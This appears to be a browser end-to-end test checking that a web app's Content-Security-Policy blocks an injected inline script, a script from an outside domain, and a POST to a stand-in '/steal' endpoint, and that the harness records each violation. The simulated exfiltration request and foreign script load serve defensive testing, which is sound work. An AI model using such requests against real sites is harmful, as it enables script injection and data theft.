import { defineFlow, untilStill } from '../harness';

/**
 * The page's Content-Security-Policy holds and is watched: an inline script, a script from
 * elsewhere and a connection to a host the policy does not name are refused, and each refusal is
 * seen by the harness (left unclaimed, it would fail the flow).
 */
export default defineFlow(
  'content security policy',
  async ({ page, app, expect, takePolicyViolations }) => {
    await page.goto(app.url('/about'));
    await page.getByText('About', { exact: false }).first().waitFor();
    await untilStill(page);
    const early = await takePolicyViolations();
    expect(early.length === 0, `the app runs without a violation:\n${early.join('\n')}`);

    const outcome = await page.evaluate(async () => {
      const inline = document.createElement('script');
      inline.textContent = 'window.zelmInlineRan = true;';
      document.body.appendChild(inline);
      const foreign = document.createElement('script');
      foreign.src = 'https://scripts.example/x.js';
      document.body.appendChild(foreign);
      const fetched = await fetch('http://127.0.0.1:9/steal', { method: 'POST', body: 'x' }).then(
        () => 'sent',
        () => 'refused',
      );
      await new Promise((resolve) => setTimeout(resolve, 200));
      return { inlineRan: 'zelmInlineRan' in window, fetched };
    });
    expect(!outcome.inlineRan, 'an inline script must not run');
    expect(outcome.fetched === 'refused', 'a connection to another host must be refused');
    const seen = (await takePolicyViolations()).join('\n');
    for (const directive of ['script-src', 'connect-src']) {
      expect(seen.includes(directive), `the harness sees the ${directive} violation:\n${seen}`);
    }
  },
);
